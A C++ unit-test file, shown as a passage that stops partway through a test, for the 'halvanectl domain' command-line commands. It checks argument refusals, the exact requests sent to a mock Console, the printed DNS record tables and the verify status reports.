// The domain commands against a scripted Console: the argument rules that
// refuse before any request (exit 2), the request each sends, the output
// bytes, and the advice added to refusals with the status each ends with.
#include <filesystem>
#include <fstream>

#include <nlohmann/json.hpp>

#include "cli_fixture.h"
#include "testkit/server.h"

namespace {

using nlohmann::json;

// A table line: every cell but the last padded to its column's width.
std::string line(const std::vector<std::string>& cells, const std::vector<size_t>& widths) {
  std::string out;
  for (size_t i = 0; i < cells.size(); i++) {
    out += cells[i];
    // A width includes the gap of two spaces: "CNAME" has 5 characters and its column is 7. The
    // widths must fit the longest cell, because with a shorter width the unsigned subtraction
    // would wrap round and ask for an enormous string.
    if (i + 1 < cells.size()) out += std::string(widths[i] - cells[i].size(), ' ');
  }
  return out + "\n";
}

// domain() puts these two records into every domain it builds, so any command that prints records
// can be compared with kRecordsTable. The second record has no note on purpose: the table shows
// "-" for it.
const json kRecords = json::parse(R"([
  {"type":"TXT","name":"_hc.blog.example.com","value":"v1","note":"proves"},
  {"type":"CNAME","name":"blog.example.com","value":"edge.test"}])");

const std::string kRecordsTable = line({"TYPE", "NAME", "VALUE", "NOTE"}, {7, 22, 11}) +
                                  line({"TXT", "_hc.blog.example.com", "v1", "proves"}, {7, 22, 11}) +
                                  line({"CNAME", "blog.example.com", "edge.test", "-"}, {7, 22, 11});

// A claim as it stands just after domain add: not claimed, not active, no certificate, on the edge
// front. Tests pass only what differs in extra. Whether it is a wildcard follows from a leading
// "*." in the name, so the flag and the name agree unless extra overrides it.
json domain(const std::string& name, json extra = json::object()) {
  json d = {{"domain", name},   {"target", ""},     {"front", "edge"},   {"claimed", false},
            {"active", false},  {"created_at", 1},  {"cert_ok", false},  {"records", kRecords},
            {"is_wildcard", name.rfind("*.", 0) == 0}};
  // update replaces whole values key by key and adds the keys that are new, so a list such as
  // bindings or web_hosts in extra is taken as given and not merged.
  d.update(extra);
  return d;
}

// The domain is "blog.example.com" whatever the host is. A test in which the owning domain matters
// has to pass it in extra, as the domain hosts listing does; elsewhere the mismatch shows that the
// commands print the field as the Console answered it.
json binding(const std::string& host, const std::string& target, json extra = json::object()) {
  json b = {{"host", host},   {"domain", "blog.example.com"}, {"owner", "alice"},        {"target", target},
            {"created_at", 5}, {"serving", true},             {"url", "https://" + host}, {"bot_protection", true}};
  b.update(extra);
  return b;
}

// Runs the domain commands in-process against a scripted Console that lives for one test. A test
// first registers a reply for a method and path with on(), then calls run(). Registering the same
// pair again puts the new reply in place of the old one, which lets one test step through several
// answers.
class DomainTest : public CliTest {
protected:
  // The base SetUp must run first: it clears the HALVANE_ variables, and would wipe the token and
  // the address set here if it came later.
  void SetUp() override {
    CliTest::SetUp();
    ::setenv("HALVANE_TOKEN", "hvt_test", 1);
    ::setenv("HALVANE_CONSOLE", console_.url().c_str(), 1);
  }
  // The exit status a result stands for: 0 without an error, the error's own status when it
  // carries one, and 1 when it does not. So an expected 2 can only come from an error that asks
  // for it.
  int status(const Result& r) { return r.err ? errs::exitCode(r.err).value_or(1) : 0; }
  testkit::Server console_;
};

// No reply is registered in this test. Together with the zero request count at the end, this shows
// that each mistake is found from the arguments alone, before the Console is asked.
TEST_F(DomainTest, ArgumentErrorsComeFirstAndExitTwo) {
  const std::string twoNames =
      "2 names given (a.example.com b.example.com), but a domain must be given exactly once.\n"
      "  If you did not type two names, your shell expanded an unquoted wildcard into the matching filenames in this "
      "directory.\n"
      "  quote it:      halvanectl domain add '*.lab.example.com'\n"
      "  or use a dot:  halvanectl domain add .lab.example.com   (means the same, no quoting needed)";
  // The usage line repeats the quoting advice because an unquoted '*' is expanded by the shell
  // before the program starts. The program then sees file names instead of the pattern, and a
  // leading dot is the form that needs no quotes.
  auto usage = [](const std::string& sub) {
    return "usage: halvanectl domain " + sub +
           " <domain>   (a wildcard must be quoted: '*.lab.example.com', or written as .lab.example.com)";
  };
  auto hostUsage = [](const std::string& sub) {
    return "usage: halvanectl domain " + sub + " <host>\n       halvanectl domain " + sub +
           " '*.zone' -label <name>\n  (a wildcard must be quoted, or written as .lab.example.com)";
  };
  // Each row gives the arguments and the complete message. A name from -domain and one given as a
  // word add up, so "-domain a.example.com b.example.com" is two names and gets the same text as
  // two words. The same counting holds for a label, which may come from -label or as a word after
  // a wildcard, and for on and off.
  struct Case {
    std::vector<std::string> args;
    std::string err;
  } cases[] = {
      {{"domain", "add"}, usage("add")},
      {{"domain", "add", "a.example.com", "b.example.com"}, twoNames},
      {{"domain", "add", "-domain", "a.example.com", "b.example.com"}, twoNames},
      {{"domain", "add", "a.*.example.com"},
       "\"a.*.example.com\" is not a claimable name: a wildcard is a single leading \"*.\" label, like "
       "'*.lab.example.com'.\n  it is a DNS wildcard covering exactly one label, not a regular expression;\n  if you "
       "did not type a \"*\" here, your shell partially expanded one: quote it"},
      {{"domain", "add", "blog.example.com", "-target", "alice/vm1/web"},
       "-target is no longer accepted: a domain is owned on its own, and a hostname is pointed at an app separately.\n"
       "  run these instead:\n"
       "    halvanectl domain add    blog.example.com\n"
       "    halvanectl domain verify blog.example.com\n"
       "    halvanectl domain bind   blog.example.com -target alice/vm1/web\n"
       "  (changed in v0.7.0)"},
      {{"domain", "add", ".lab.example.com", "-target", "alice/vm1/web"},
       "-target is no longer accepted: a domain is owned on its own, and a wildcard hosts one service PER LABEL.\n"
       "  run these instead:\n"
       "    halvanectl domain add    '*.lab.example.com'\n"
       "    halvanectl domain verify '*.lab.example.com'\n"
       "    halvanectl domain bind   '*.lab.example.com' -label <name> -target alice/vm1/web   # e.g. -label api\n"
       "  (changed in v0.7.0; each label can serve a different app)"},
      {{"domain", "add", "x.example.com", "-hosts", "alice/gw"},
       "-hosts only applies to -front global (you asked for -front edge)"},
      {{"domain", "add", "x.example.com", "-front", "global", "-hosts", " , ,"},
       "-hosts names no host: pass username/daemon,username/daemon or \"all\""},
      {{"domain", "add", "x.example.com", "-front", "global", "-hosts", "alice/gw,gw2"},
       "-hosts entry \"gw2\" is not a host: use username/daemon, as `halvanectl daemons` prints it"},
      {{"domain", "verify"}, usage("verify")},
      {{"domain", "front", "x.example.com"},
       "say which front should serve it:\n  halvanectl domain front x.example.com -front edge\n  halvanectl domain "
       "front x.example.com -front node -node user/daemon\n  halvanectl domain front x.example.com -front global"},
      {{"domain", "front", ".lab.example.com", "-front", "Edge"}, "unknown front \"Edge\": use edge, node or global"},
      {{"domain", "front", "x.example.com", "-front", "node"},
       "front=node needs the entrypoint host: -node user/daemon\n"
       "  `halvanectl daemons` lists your hosts by name; pick one that runs the entrypoint role"},
      {{"domain", "front", "x.example.com", "-front", "edge", "-hosts", "all"},
       "-hosts only applies to -front global (you asked for -front edge)"},
      {{"domain", "bind", "blog.example.com"}, "-target is required (username/daemon/app, see halvanectl apps)"},
      {{"domain", "bind", "blog.example.com", "-target", "alice/vm1"},
       "invalid target \"alice/vm1\": want username/daemon/app\n  a target is username/daemon/app; list yours with: "
       "halvanectl apps"},
      {{"domain", "bind", "-target", "alice/vm1/web"}, hostUsage("bind")},
      {{"domain", "bind", "*.lab.example.com", "-target", "alice/vm1/web"},
       "*.lab.example.com is a wildcard: it hosts one service per label and has no hostname of its own.\n"
       "  name the label:          halvanectl domain bind '*.lab.example.com' -label api -target user/daemon/app\n"
       "  or give a full hostname: halvanectl domain bind api.lab.example.com -target user/daemon/app"},
      {{"domain", "bind", "*.lab.example.com", "-label", "api.lab.example.com", "-target", "alice/vm1/web"},
       "\"api.lab.example.com\" is a hostname, not a label: a label is a single name (api, web, pr-1234).\n  give the "
       "full hostname instead: halvanectl domain bind api.lab.example.com -target user/daemon/app"},
      {{"domain", "bind", "*.lab.example.com", "web", "-label", "api", "-target", "alice/vm1/web"},
       "the label is given twice (-label api and web): say it once"},
      {{"domain", "bind", ".lab.example.com", "api", "web", "-target", "alice/vm1/web"},
       "2 labels given (api web), but a label must be given exactly once"},
      {{"domain", "unbind", "a.example.com", "b.example.com"},
       "2 names given (a.example.com b.example.com), but a domain must be given exactly once.\n"
       "  If you did not type two names, your shell expanded an unquoted wildcard into the matching filenames in this "
       "directory.\n"
       "  quote it:      halvanectl domain unbind '*.lab.example.com' -label api ...\n"
       "  or use a dot:  halvanectl domain unbind .lab.example.com api ...   (means the same, no quoting needed)"},
      {{"domain", "bot-protection", "api.example.com", "OFF", "on"}, "say on or off exactly once (got off and on)"},
      {{"domain", "bot-protection", "api.example.com"},
       "say whether the bot protection is on or off:\n  halvanectl domain bot-protection api.example.com off"},
      {{"domain", "hosts", "-domain", "a.example.com", "b.example.com"},
       "a domain filter must be given at most once (a.example.com and b.example.com)"},
      {{"domain", "rm"}, usage("rm")},
      // A name that normalises to nothing names no domain: sent, it would
      // claim "" or act on every binding of the account.
      {{"domain", "add", " "}, usage("add")},
      {{"domain", "rm", ".", "-force"}, usage("rm")},
      {{"domain", "verify", "-domain", "."}, usage("verify")},
      {{"domain", "front", "..", "-front", "edge"}, usage("front")},
      {{"domain", "unbind", "."}, hostUsage("unbind")},
      {{"domain", "bind", " . ", "-target", "alice/vm1/web"}, hostUsage("bind")},
      {{"domain", "hosts", "."}, "usage: halvanectl domain hosts [-domain <domain>] [-target user/daemon/app] [-json]"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(::testing::PrintToString(c.args));
    auto r = run(c.args);
    EXPECT_EQ(r.err.message(), c.err);
    // In this file status 2 goes with a refusal that running the same command again cannot change,
    // and 1 with a state that may pass, such as DNS that has not caught up. A script can retry on
    // 1 and give up on 2.
    EXPECT_EQ(status(r), 2);
    EXPECT_EQ(r.out, "");
  }
  // The bind flag that came after the name while -label came first.
  auto r = run({"domain", "bind", "-label", "api", ".lab.example.com", "-target=alice/vm1/web"});
  // "-label api" is parsed, the name ends the flags, and "-target=alice/vm1/web" is left over as a
  // plain word. The message has to name that flag: a bare "-target is required" would puzzle a
  // user who did type it. The flag is reported without its "=value".
  EXPECT_EQ(r.err.message().rfind("-target was ignored: it came after the name while another flag came before it", 0), 0u)
      << r.err.message();
  EXPECT_NE(r.err.message().find("flag parsing stops at the first name"), std::string::npos);
  EXPECT_NE(r.err.message().find("\n  put the name first, then every flag: halvanectl domain bind <host> -label <name> "
                                 "-target user/daemon/app"),
            std::string::npos);
  EXPECT_EQ(status(r), 2);

  // Every domain command refuses a flag left behind the name, which would
  // otherwise be dropped without a word (-hosts: the claim would go to all
  // web hosts).
  struct Stranded {
    // The fault is the order flag, name, flag. With the name first, as in "add x.example.com
    // -front global -hosts all", the flags after it are all read, and the next test sends such
    // lines. Here flag is what the message must name, cut before any "=", and form is the
    // corrected order that follows "halvanectl domain ".
    std::vector<std::string> args;
    std::string flag, form;
  } stranded[] = {
      {{"domain", "add", "-front", "global", "blog.example.com", "-hosts", "alice/a"}, "-hosts",
       "add <domain> -front edge|node|global -node user/daemon -hosts user/a,user/b"},
      {{"domain", "front", "-front", "global", "blog.example.com", "-hosts=alice/a"}, "-hosts",
       "front <domain> -front edge|node|global -node user/daemon -hosts user/a,user/b|all -json"},
      {{"domain", "hosts", "-target", "alice/vm1/web", "blog.example.com", "-json"}, "-json",
       "hosts <domain> -target user/daemon/app -json"},
      {{"domain", "bot-protection", "-label", "api", ".lab.example.com", "off", "-json"}, "-json",
       "bot-protection <host> on|off -label <name> -json"},
      {{"domain", "verify", "-json=false", "blog.example.com", "-json"}, "-json", "verify <domain> -json"},
      {{"domain", "rm", "-domain", "blog.example.com", "x", "-force"}, "-force", "rm <domain> -force"},
      {{"domain", "unbind", "-label", "api", ".lab.example.com", "-domain", "x.example.com"}, "-domain",
       "unbind <host> -label <name>"},
      {{"domain", "bind", "-target", "alice/vm1/web", "blog.example.com", "-label", "api"}, "-label",
       "bind <host> -label <name> -target user/daemon/app"},
  };
  for (const auto& c : stranded) {
    SCOPED_TRACE(::testing::PrintToString(c.args));
    r = run(c.args);
    EXPECT_EQ(r.err.message(), c.flag +
                                   " was ignored: it came after the name while another flag came before it; flag "
                                   "parsing stops at the first name, so everything after it was read as plain words.\n"
                                   "  put the name first, then every flag: halvanectl domain " +
                                   c.form);
    EXPECT_EQ(status(r), 2);
    EXPECT_EQ(r.out, "");
  }
  // Counted once for both tables: none of these command lines may have reached the Console.
  EXPECT_EQ(console_.count(), 0u);
}

TEST_F(DomainTest, RequestsOnTheWire) {
  // This reply serves the routes without one of their own below: POST and PATCH on
  // /api/v1/domains, and verify. The others answer in a different shape, a wrapped binding, an
  // array or an empty object, so they are registered one by one.
  console_.fallback(testkit::json(200, domain("x.example.com").dump()));
  console_.on("POST", "/api/v1/domains/bindings", testkit::json(200, json{{"binding", binding("api.lab.example.com", "alice/vm1/web")}}.dump()));
  console_.on("PATCH", "/api/v1/domains/bindings", testkit::json(200, json{{"binding", binding("api.lab.example.com", "alice/vm1/web")}}.dump()));
  console_.on("GET", "/api/v1/domains/bindings", testkit::json(200, "[]"));
  console_.on("GET", "/api/v1/domains", testkit::json(200, "[]"));
  console_.on("DELETE", "/api/v1/domains/bindings", testkit::json(200, "{}"));
  console_.on("DELETE", "/api/v1/domains", testkit::json(200, "{}"));
  // Several spellings must end in this one body: a wildcard or a leading dot with a label after
  // it, a wildcard with -label, the zone in -domain with -label, and the full hostname. "API" is
  // put in lower case on the way.
  const std::string bindBody = R"({"host":"api.lab.example.com","target":"alice/vm1/web"})";
  struct Case {
    // Names are normalised before they are sent: ".Lab.Example.com." becomes "*.lab.example.com",
    // as the leading dot turns into "*.", the letters into lower case, and the final dot goes. In
    // -hosts, spaces and empty entries are dropped, so "alice/gw, alice/gw2," is two hosts.
    std::vector<std::string> args;
    // The body is compared byte for byte, so field order counts too. What is left out matters as
    // much as what is sent: for domain front, "-hosts all" sends an empty web_hosts while no
    // -hosts sends no such field, which keeps "all hosts" apart from "not mentioned". For domain
    // add, "all" leaves the field out, and an empty -front does the same for front.
    std::string method, target, body;
  } cases[] = {
      {{"domain", "add", "*.lab.example.com"}, "POST", "/api/v1/domains", R"({"domain":"*.lab.example.com","front":"edge"})"},
      {{"domain", "add", ".Lab.Example.com."}, "POST", "/api/v1/domains", R"({"domain":"*.lab.example.com","front":"edge"})"},
      {{"domain", "add", "blog.example.com", "extra"}, "POST", "/api/v1/domains", R"({"domain":"blog.example.com","front":"edge"})"},
      {{"domain", "add", "-front", "", "x.example.com"}, "POST", "/api/v1/domains", R"({"domain":"x.example.com"})"},
      {{"domain", "add", "x.example.com", "-front", "global", "-hosts", "all"}, "POST", "/api/v1/domains",
       R"({"domain":"x.example.com","front":"global"})"},
      {{"domain", "add", "x.example.com", "-front", "global", "-hosts", "alice/gw, alice/gw2,"}, "POST",
       "/api/v1/domains", R"({"domain":"x.example.com","front":"global","web_hosts":["alice/gw","alice/gw2"]})"},
      {{"domain", "add", "x.example.com", "-front", "node", "-node", "alice/gw"}, "POST", "/api/v1/domains",
       R"({"domain":"x.example.com","front":"node","node_daemon":"alice/gw"})"},
      {{"domain", "verify", "-json", "Blog.example.com"}, "POST", "/api/v1/domains/verify", R"({"domain":"blog.example.com"})"},
      {{"domain", "bind", "*.lab.example.com", "api", "-target", "alice/vm1/web"}, "POST", "/api/v1/domains/bindings", bindBody},
      {{"domain", "bind", "*.lab.example.com", "-label", "API", "-target", "alice/vm1/web"}, "POST", "/api/v1/domains/bindings", bindBody},
      {{"domain", "bind", "api.lab.example.com", "-target", "alice/vm1/web"}, "POST", "/api/v1/domains/bindings", bindBody},
      {{"domain", "bind", ".lab.example.com", "api", "-target", "alice/vm1/web"}, "POST", "/api/v1/domains/bindings", bindBody},
      {{"domain", "bind", "-target", "alice/vm1/web", "-domain", "lab.example.com", "-label", "api"}, "POST",
       "/api/v1/domains/bindings", bindBody},
      {{"domain", "bot-protection", ".lab.example.com", "api", "Off"}, "PATCH", "/api/v1/domains/bindings",
       R"({"bot_protection":false,"host":"api.lab.example.com"})"},
      {{"domain", "bot-protection", "on", "-label", "api", "*.lab.example.com"}, "PATCH", "/api/v1/domains/bindings",
       R"({"bot_protection":true,"host":"api.lab.example.com"})"},
      {{"domain", "front", ".lab.example.com", "-front", "global", "-hosts", "all"}, "PATCH", "/api/v1/domains",
       R"({"domain":"*.lab.example.com","front":"global","node_daemon":"","web_hosts":[]})"},
      {{"domain", "front", "-front", "global", "x.example.com"}, "PATCH", "/api/v1/domains",
       R"({"domain":"x.example.com","front":"global","node_daemon":""})"},
      {{"domain", "hosts", ".lab.example.com", "-target", "alice/vm1/web"}, "GET",
       "/api/v1/domains/bindings?domain=%2A.lab.example.com&target=alice%2Fvm1%2Fweb", ""},
      {{"domain", "bindings"}, "GET", "/api/v1/domains/bindings", ""},
      {{"domain", "list", "ignored"}, "GET", "/api/v1/domains", ""},
      {{"domain", "rm", ".lab.example.com"}, "DELETE", "/api/v1/domains?domain=%2A.lab.example.com", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(::testing::PrintToString(c.args));
    // The Console keeps its requests for the whole test, so the count before the run is the index
    // of the first request this command sends.
    size_t before = console_.count();
    auto r = run(c.args);
    // verify answers a bare domain, which is not ready: exit 1 after the request.
    if (c.args[1] != "verify") {
      EXPECT_FALSE(r.err) << r.err.message();
    }
    auto reqs = console_.requests();
    // An ASSERT, because the next lines index reqs[before]. Only the first request is compared; a
    // command may send more after it.
    ASSERT_GT(reqs.size(), before);
    EXPECT_EQ(reqs[before].method, c.method);
    EXPECT_EQ(reqs[before].target, c.target);
    EXPECT_EQ(reqs[before].body, c.body);
  }
  // A forced removal reads the hostnames first, then removes.
  size_t before = console_.count();
  ASSERT_FALSE(run({"domain", "rm", "blog.example.com", "-force"}).err);
  auto reqs = console_.requests();
  // Exactly two, in this order. The hostnames are read while the domain still exists, and they are
  // what the command later reports as having stopped serving. The flag itself travels as
  // force=true in the query.
  ASSERT_EQ(reqs.size(), before + 2);
  EXPECT_EQ(reqs[before].target, "/api/v1/domains/bindings?domain=blog.example.com");
  EXPECT_EQ(reqs[before + 1].method + " " + reqs[before + 1].target, "DELETE /api/v1/domains?domain=blog.example.com&force=true");
}

// The text after a successful add is the user's list of next steps, so it is compared whole. An
// exact name gets the short form, and a wildcard adds the paragraph on what it covers.
TEST_F(DomainTest, AddPrintsTheRecordsToPublish) {
  console_.on("POST", "/api/v1/domains", testkit::json(200, domain("blog.example.com").dump()));
  auto r = run({"domain", "add", "blog.example.com"});
  ASSERT_FALSE(r.err) << r.err.message();
  EXPECT_EQ(r.out, "added: blog.example.com (front: edge)\nnothing is published on it yet.\n\ncreate these DNS records:\n" +
                       kRecordsTable +
                       "\nthen run: halvanectl domain verify blog.example.com\n"
                       "     and: halvanectl domain bind blog.example.com -target user/daemon/app\n");

  // The user types ".lab.example.com", but the suggested commands hold '*.lab.example.com' in
  // quotes, ready to be pasted into a shell. The bind line also gains -label, because a wildcard
  // has no hostname of its own to bind.
  console_.on("POST", "/api/v1/domains",
              testkit::json(200, domain("*.lab.example.com", {{"front", "global"}, {"web_hosts", {"alice/gw", "alice/gw2"}}}).dump()));
  r = run({"domain", "add", ".lab.example.com", "-front", "global", "-hosts", "alice/gw,alice/gw2"});
  ASSERT_FALSE(r.err) << r.err.message();
  EXPECT_EQ(r.out,
            "added: *.lab.example.com (front: global)\n"
            "served by 2 of your web-enabled gateway hosts: alice/gw, alice/gw2\n"
            "wildcard: every hostname exactly ONE label under lab.example.com, including names that do not exist yet\n"
            "          covered: <anything>.lab.example.com      not covered: a.b.lab.example.com, and lab.example.com itself\n"
            "          this is a DNS wildcard, not a regular expression; it costs one domain slot\n"
            "          it hosts one service per label: bind the labels you want, below\n"
            "nothing is published on it yet.\n\ncreate these DNS records:\n" +
                kRecordsTable +
                "\nthen run: halvanectl domain verify '*.lab.example.com'\n"
                "     and: halvanectl domain bind '*.lab.example.com' -label <name> -target user/daemon/app\n");
}

TEST_F(DomainTest, AFileOfTheSameNameIsAWarning) {
  // The working directory belongs to the whole process. It is put back right after the run and
  // before the first ASSERT, since a failed ASSERT leaves the function and later tests would then
  // start in a directory that TearDown deletes.
  auto cwd = std::filesystem::current_path();
  std::filesystem::current_path(root_);
  std::ofstream(root_ + "/x.example.com") << "";
  console_.on("POST", "/api/v1/domains", testkit::json(200, domain("x.example.com").dump()));
  auto r = run({"domain", "add", "x.example.com"});
  std::filesystem::current_path(cwd);
  ASSERT_FALSE(r.err) << r.err.message();
  // The program cannot tell a typed name from a wildcard that the shell has expanded, so it only
  // warns, on standard error, and goes on. The request checked below shows that the exact name was
  // sent.
  EXPECT_EQ(r.err_text,
            "halvanectl: warning: \"x.example.com\" is also a file in this directory.\n"
            "  If you typed a wildcard, your shell replaced it with that filename.\n"
            "  Quote it next time: halvanectl domain add '*.example.com'\n"
            "  Continuing with the exact name \"x.example.com\".\n");
  EXPECT_EQ(console_.requests()[0].body, R"({"domain":"x.example.com","front":"edge"})");
}

TEST_F(DomainTest, VerifyReportsAndDecides) {
  // Scripts the four parts of a verify answer, then runs the command for the very name held in d.
  // The domain part is the stored state, while claim, pointing and cert are the checks of this
  // pass. The cases below differ in how these two disagree.
  auto verify = [&](json d, json claim, json pointing, json cert, std::vector<std::string> extra = {}) {
    console_.on("POST", "/api/v1/domains/verify",
                testkit::json(200, json{{"domain", d}, {"claim", claim}, {"pointing", pointing}, {"cert", cert}}.dump()));
    std::vector<std::string> args = {"domain", "verify", d["domain"].get<std::string>()};
    args.insert(args.end(), extra.begin(), extra.end());
    return run(args);
  };
  // The stored state of a domain with everything in order. The later cases copy it and change a
  // field or two, so that what decides each outcome is visible at the change.
  json live = {{"claimed", true}, {"active", true}, {"cert_ok", true}, {"cert_checked_at", 9}};
  json ok = {{"ok", true}};

  // Ownership fails, so the certificate is reported as not checked and not as bad: it cannot be
  // judged before DNS is right. The detail goes in round brackets and the probed name in square
  // ones, and a check with neither shows the bare word.
  auto r = verify(domain("blog.example.com", {{"last_error", "no TXT record yet"}}),
                  {{"ok", false}, {"detail", "no TXT record yet"}, {"probe", "_hc.blog.example.com"}}, {{"ok", false}},
                  {{"ok", false}});
  EXPECT_EQ(r.out,
            "ownership  waiting (no TXT record yet)  [tested _hc.blog.example.com]\n"
            "pointing   waiting\n"
            "cert       not checked (DNS checks must pass first)\n");
  EXPECT_EQ(r.err.message(), "blog.example.com is not live yet; fix the records above and re-run");
  EXPECT_EQ(status(r), 1);

  // The same, as one JSON object, still exit 1.
  r = verify(domain("blog.example.com", {{"last_error", "no TXT record yet"}}),
             {{"ok", false}, {"detail", "no TXT record yet"}, {"probe", "_hc.blog.example.com"}}, {{"ok", false}},
             {{"ok", false}}, {"-json"});
  // With -json the report is still written to standard output although the command fails, so a
  // script can read both the object and the status. The checks keep their details, and the state
  // is spelled "pending_dns" where the table of domain list says "pending DNS".
  EXPECT_EQ(r.out, R"({
  "domain": "blog.example.com",
  "wildcard": false,
  "base": "blog.example.com",
  "state": "pending_dns",
  "serving": false,
  "target": "",
  "front": "edge",
  "last_error": "no TXT record yet",
  "bound": 0,
  "ready": false,
  "checks": {
    "certificate": {
      "ok": false
    },
    "ownership": {
      "ok": false,
      "detail": "no TXT record yet",
      "probe": "_hc.blog.example.com"
    },
    "pointing": {
      "ok": false
    }
  }
}
)");
  EXPECT_EQ(status(r), 1);

  // DNS is right and no hostname is bound. For an exact name this is status 1, because there is
  // nothing to serve yet, and the certificate line explains that none is issued before a binding
  // exists.
  json unbound = live;
  unbound["cert_checked_at"] = 0;
  unbound["cert_ok"] = false;
  r = verify(domain("blog.example.com", unbound), ok, {{"ok", true}, {"probe", "blog.example.com"}}, {{"ok", false}});
  EXPECT_EQ(r.out,
            "ownership  ok\n"
            "pointing   ok  [tested blog.example.com]\n"
            "cert       waiting (nothing is bound to this hostname yet, so no certificate is issued)\n");
  EXPECT_EQ(r.err.message(),
            "blog.example.com is verified, but nothing is published on it yet.\n"
            "  point a hostname at an app: halvanectl domain bind blog.example.com -target user/daemon/app");
  EXPECT_EQ(status(r), 1);

  // The stored state still says cert_ok, but this pass reports the certificate as expired while
  // ownership and pointing are fine. The fresh check decides: the line says INVALID and the status
  // is 1.
  json bound = live;
  bound["bindings"] = {binding("blog.example.com", "alice/vm1/web")};
  r = verify(domain("blog.example.com", bound), ok, ok, {{"ok", false}, {"detail", "expired"}});
  EXPECT_EQ(r.out, "ownership  ok\npointing   ok\ncert       INVALID (expired)\n");
  EXPECT_EQ(r.err.message(),
            "blog.example.com resolves correctly but does not serve a valid certificate yet; see the cert line above "
            "and re-run");
  EXPECT_EQ(status(r), 1);

  // Only this combination, all three checks passing and a hostname bound, prints the live line
  // with the address for an exact name.
  r = verify(domain("blog.example.com", bound), ok, ok, ok);
  EXPECT_EQ(r.out, "ownership  ok\npointing   ok\ncert       ok\nblog.example.com is live: https://blog.example.com\n");
  EXPECT_EQ(status(r), 0);

  // A live wildcard that missed a DNS check still serves: exit 0.
  json grace = live;
  // The pointing check failed once, which gives "missed check 1 of 3". The certificate also says
  // not ok, but with pointing missed that means it was not tried, so the stored cert_ok is shown
  // as the last known result. A target on the wildcard itself adds the line about the legacy
  // catch-all.
  grace["probe_fails"] = 1;
  grace["target"] = "alice/vm1/old";
  grace["bindings"] = {binding("api.lab.example.com", "alice/vm1/web")};
  r = verify(domain("*.lab.example.com", grace), ok, {{"ok", false}, {"probe", "hv1.lab.example.com"}}, {{"ok", false}});
  EXPECT_EQ(r.out,
            "ownership  ok\n"
            "pointing   still serving (missed check 1 of 3; Halvane keeps serving while DNS catches up)  [tested "
            "hv1.lab.example.com]\n"
            "cert       ok at the last check (not re-checked this pass)\n"
            "*.lab.example.com is verified: you can point any hostname one label under lab.example.com at one of your "
            "apps,\n"
            "  including names you have not created yet.\n"
            "  api.lab.example.com -> alice/vm1/web\n"
            "  legacy catch-all: every other hostname under lab.example.com still serves alice/vm1/old\n");
  EXPECT_EQ(status(r), 0);

  // The Console's answer counts no miss yet: there is no "0 of 3" to show.
  json uncounted = live;
  uncounted["bindings"] = {binding("api.lab.example.com", "alice/vm1/web")};
  r = verify(domain("*.lab.example.com", uncounted), ok, {{"ok", false}}, ok);
  // Only the text before the certificate line is compared, as the rest is covered by the cases
  // around it.
  EXPECT_EQ(r.out.substr(0, r.out.find("cert ")),
            "ownership  ok\npointing   still serving (this check missed; Halvane keeps serving while DNS catches up)\n");
  EXPECT_EQ(status(r), 0);

  // A check time of 0 means that no certificate check has been made. For a wildcard this is
  // reported as paused and ends with status 0 even with nothing bound, unlike the exact name
  // above, since the verified pattern is already usable for binding.
  json paused = live;
  paused["cert_checked_at"] = 0;
  r = verify(domain("*.lab.example.com", paused), ok, ok, {{"ok", false}});
  EXPECT_EQ(r.out,
            "ownership  ok\npointing   ok\n"
            "cert       paused (not checked yet; it starts once the front serves names under this wildcard, and "
            "nothing is wrong with your DNS)\n"
            "*.lab.example.com is verified: you can point any hostname one label under lab.example.com at one of your "
            "apps,\n"
            "  including names you have not created yet.\n"
            "  nothing is bound yet: halvanectl domain bind '*.lab.example.com' -label <name> -target user/daemon/app\n");
  EXPECT_EQ(status(r), 0);
}

TEST_F(DomainTest, VerifyRefusals) {
  // A hostname under a wildcard the account holds: the advice names it, and
  // retrying cannot help.
  console_.on("POST", "/api/v1/domains/verify", testkit::envelope(404, "not_found", "no such domain: api.lab.example.com"));
  // The refusal makes the command look at the account's domains. "api.lab.example.com" lies one
  // label under "lab.example.com", so the second entry covers it, and the advice quotes that
  // pattern after the Console's own message.
  console_.on("GET", "/api/v1/domains",
              testkit::json(200, json::array({domain("blog.example.com"), domain("*.lab.example.com")}).dump()));
  auto r = run({"domain", "verify", "api.lab.example.com"});
  EXPECT_EQ(r.err.message(),
            "POST " + console_.url() +
                "/api/v1/domains/verify: 404 not_found: no such domain: api.lab.example.com\n"
                "  api.lab.example.com is not claimed on its own, but your wildcard *.lab.example.com already covers it.\n"
                "  verify the pattern instead: halvanectl domain verify '*.lab.example.com'\n"
                "  (a wildcard is verified once; every hostname under it is then live, with nothing to claim per "
                "hostname)");
  EXPECT_EQ(status(r), 2);
  // No wildcard in the list covers this name, so the message stays as the Console sent it, without
  // advice. The name inside it is still the scripted one, because the reply was not changed.
  r = run({"domain", "verify", "other.example.org"});
  EXPECT_EQ(r.err.message(), "POST " + console_.url() + "/api/v1/domains/verify: 404 not_found: no such domain: api.lab.example.com");
  EXPECT_EQ(status(r), 2);

  // Missing rights and a full quota do not go away by repeating the command, so they end with 2.
  // An unverified domain, a certificate budget that refills and a server error may pass, and end
  // with 1.
  struct Case {
    testkit::Reply reply;
    int status;
  } cases[] = {
      {testkit::envelope(403, "scope_denied", "this API token's scope does not cover this endpoint"), 2},
      {testkit::envelope(403, "quota_exceeded", "quota exceeded: domains"), 2},
      {testkit::envelope(409, "domain_unverified", "not yet"), 1},
      {testkit::envelope(429, "cert_budget_exhausted", "later"), 1},
      {testkit::envelope(500, "internal", "boom"), 1},
  };
  for (const auto& c : cases) {
    console_.on("POST", "/api/v1/domains/verify", c.reply);
    r = run({"domain", "verify", "*.lab.example.com"});
    EXPECT_EQ(status(r), c.status) << r.err.message();
  }
}

TEST_F(DomainTest, ListAndRecords) {
  console_.on("GET", "/api/v1/domains", testkit::json(200, "[]"));
  // Longest cell plus two in each column: "*.lab.example.com" has 17 characters and gives 19,
  // "a/gw,a/gw2" has 10 and gives 12, "active (cert unchecked)" has 23 and gives 25. A longer
  // value in the rows below means a new width here.
  const std::vector<size_t> w = {19, 10, 11, 8, 12, 25};
  const std::string header = line({"DOMAIN", "KIND", "HOSTNAMES", "FRONT", "NODE", "STATE", "DETAIL"}, w);
  auto r = run({"domain", "list"});
  // Without rows the columns shrink to their headings, so this line cannot be built from header,
  // which is padded for the rows. With -json an empty account is "[]", still a valid document.
  EXPECT_EQ(r.out, "DOMAIN  KIND  HOSTNAMES  FRONT  NODE  STATE  DETAIL\n");
